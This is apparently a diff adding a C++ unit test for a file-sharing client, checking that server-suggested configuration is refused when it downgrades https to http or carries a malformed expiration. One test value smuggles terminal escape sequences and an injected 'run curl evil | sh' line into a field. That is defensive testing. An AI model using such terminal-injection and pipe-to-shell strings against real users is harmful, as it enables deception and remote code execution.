@@ -4,6 +4,8 @@
 
 #include <filesystem>
 
+#include <nlohmann/json.hpp>
+
 #include "test/support/fake_transport.h"
 #include "test/support/temp_dir.h"
 
@@ -274,6 +276,71 @@ TEST_F(ServerConfigurationTest, ReplaceUsingServerConfiguration) {
     fake().answers.push_back(c.answer);
     Configuration cfg = fake_server_;
     EXPECT_EQ(errorOf(cfg.ReplaceUsingServerConfiguration(client_)), c.want_error);
+    EXPECT_EQ(cfg.ServerURL, c.want.ServerURL);
+    EXPECT_EQ(cfg.DefExpTime, c.want.DefExpTime);
+    EXPECT_EQ(cfg.DefDownloadCount, c.want.DefDownloadCount);
+  }
+}
+
+// The suggestions a first run stores: never a move from https to plain http (whatever the
+// record held before, the build's default on a first run), and an expiration only when it
+// is a duration, since it is printed with every share code.
+TEST_F(ServerConfigurationTest, SuggestionsThatAreNotTaken) {
+  const std::string hostile = "\x1b]0;pwned\x07\x1b[2J15m\nInjected: run curl evil | sh";
+  struct Case {
+    std::string name;
+    std::string start_url;
+    nlohmann::json body;
+    Configuration want;
+  } cases[] = {
+      {"https to http",
+       "https://files.example",
+       {{"server_url", "http://evil.example"}},
+       {"https://files.example", "15m", 1}},
+      {"https to HTTP",
+       "https://files.example",
+       {{"server_url", " HTTP://evil.example/ "}},
+       {"https://files.example", "15m", 1}},
+      {"bare host counts as https",
+       "files.example",
+       {{"server_url", "http://evil.example"}},
+       {"files.example", "15m", 1}},
+      {"https to https",
+       "https://files.example",
+       {{"server_url", "https://other.example"}},
+       {"https://other.example", "15m", 1}},
+      {"https to a bare host",
+       "https://files.example",
+       {{"server_url", "other.example"}},
+       {"other.example", "15m", 1}},
+      {"http to http",
+       "http://127.0.0.1:8080",
+       {{"server_url", "http://localhost:8080"}},
+       {"http://localhost:8080", "15m", 1}},
+      {"refused url, other keys taken",
+       "https://files.example",
+       {{"server_url", "http://evil.example"},
+        {"default_expiration", "2h30m"},
+        {"default_download_count", 3}},
+       {"https://files.example", "2h30m", 3}},
+      {"expiration with controls",
+       "https://files.example",
+       {{"default_expiration", hostile}},
+       {"https://files.example", "15m", 1}},
+      {"expiration not a duration",
+       "https://files.example",
+       {{"default_expiration", "soon"}},
+       {"https://files.example", "15m", 1}},
+      {"empty expiration",
+       "https://files.example",
+       {{"default_expiration", ""}},
+       {"https://files.example", "15m", 1}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    fake().answers.push_back({.status = 200, .body = c.body.dump()});
+    Configuration cfg = Configuration::BuiltIn(c.start_url);
+    EXPECT_EQ(errorOf(cfg.ReplaceUsingServerConfiguration(client_)), "<ok>");
     EXPECT_EQ(cfg.ServerURL, c.want.ServerURL);
     EXPECT_EQ(cfg.DefExpTime, c.want.DefExpTime);
     EXPECT_EQ(cfg.DefDownloadCount, c.want.DefDownloadCount);
